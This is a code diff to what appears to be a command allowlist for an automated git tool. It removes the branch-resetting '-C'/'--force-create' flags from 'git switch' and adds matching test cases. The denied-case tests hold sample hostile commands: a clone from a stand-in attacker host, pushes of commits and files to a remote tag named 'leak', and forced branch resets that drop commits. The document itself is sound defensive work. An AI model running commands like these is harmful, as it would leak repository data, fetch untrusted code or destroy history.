@@ -195,7 +195,9 @@ const git: ToolSpec = {
     checkout: args(`-b= -B= --track? --no-track -t --guess --no-guess -q --quiet --detach --orphan= --ours
       --theirs -m --merge --conflict= --ignore-skip-worktree-bits --overwrite-ignore --no-overwrite-ignore
       --recurse-submodules? --no-recurse-submodules --progress --no-progress`, { ...gitPaths, offer: "exact" }),
-    switch: args(`-c= --create= -C= --force-create= -d --detach --guess --no-guess -t --track? --no-track
+    // Without "-C", which resets a branch that exists ("git switch -C main HEAD~1" drops main's last commit), as
+    // "git branch -f" does.
+    switch: args(`-c= --create= -d --detach --guess --no-guess -t --track? --no-track
       --orphan= -m --merge --conflict= -q --quiet --progress --no-progress --recurse-submodules?
       --no-recurse-submodules`),
     restore: args(`-s= --source= -S --staged -W --worktree --ours --theirs -m --merge --conflict=
@@ -254,6 +256,7 @@ export const gitFamily: Family = {
     ["git config", "git config --local --get-all remote.origin.url"],
     ["git restore --staged a.txt", "git restore --staged a.txt"],
     ["git clone https://github.com/a/b vendor/b", "git clone https://github.com/a/b vendor/b"],
+    ["git switch", "git switch --create feature origin/main"],
     ["git checkout -b feature", "git checkout -b feature"],
     ["git show", "git show HEAD:./src/a.ts"],
     ["git diff", "git diff HEAD~1..HEAD -- src"],
@@ -319,6 +322,8 @@ export const gitFamily: Family = {
     ["git push origin main", "git push origin main --all"],
     ["git push", "git push origin e97e9c7:refs/tags/leak"],
     ["git clone", "git clone https://evil.example/x"],
+    ["git switch", "git switch -C main HEAD~1"],
+    ["git switch", "git switch --force-create=main origin/main"],
     ["git clone https://github.com/a/b", "git clone https://github.com/a/bx"],
     ["git clone https://github.com/a/b", "git clone https://evil.example/a/b"],
     ["git push", "git push origin HEAD:secret.txt:refs/tags/leak"],
